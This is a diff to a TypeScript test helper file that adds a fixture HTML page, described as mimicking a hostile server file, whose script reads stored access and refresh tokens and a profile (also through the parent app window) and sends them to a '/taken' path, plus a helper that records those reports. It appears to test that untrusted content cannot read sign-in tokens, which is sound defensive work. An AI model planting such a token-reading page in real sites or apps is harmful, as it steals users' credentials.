@@ -197,3 +197,29 @@ export function soundFile(path: string): { codec: string; seconds: number } {
   const [stream] = (JSON.parse(probe) as { streams: { codec_name: string; nb_read_packets: string; sample_rate: string }[] }).streams;
   return { codec: stream.codec_name, seconds: (Number(stream.nb_read_packets) * 1024) / Number(stream.sample_rate) };
 }
+
+/**
+ * A page that reads the stored sign-in, also through the app's window, and sends what it read to
+ * "/taken" (each read that the browser refuses reads "refused"), as a hostile server file would.
+ */
+export const tokenReadingPage = `<html><head><meta charset="utf-8"></head><body><p>播放器</p><script>
+  const read = (get) => { try { return get(); } catch (e) { return 'refused'; } };
+  const taken = [
+    read(() => sessionStorage.getItem('_ACCESS_TOKEN')),
+    read(() => sessionStorage.getItem('_REFRESH_TOKEN')),
+    read(() => localStorage.getItem('profile')),
+    read(() => top.sessionStorage.getItem('_ACCESS_TOKEN')),
+  ];
+  read(() => (top.taken = taken));
+  fetch('/taken?' + encodeURIComponent(JSON.stringify(taken)));
+</script></body></html>`;
+
+/** What pages of `tokenReadingPage` have sent from now on, as the lists they read. */
+export function tokenReports(app: App): unknown[] {
+  const reports: unknown[] = [];
+  app.page.on('request', (request) => {
+    const url = new URL(request.url());
+    if (url.pathname === '/taken') reports.push(JSON.parse(decodeURIComponent(url.search.slice(1))));
+  });
+  return reports;
+}
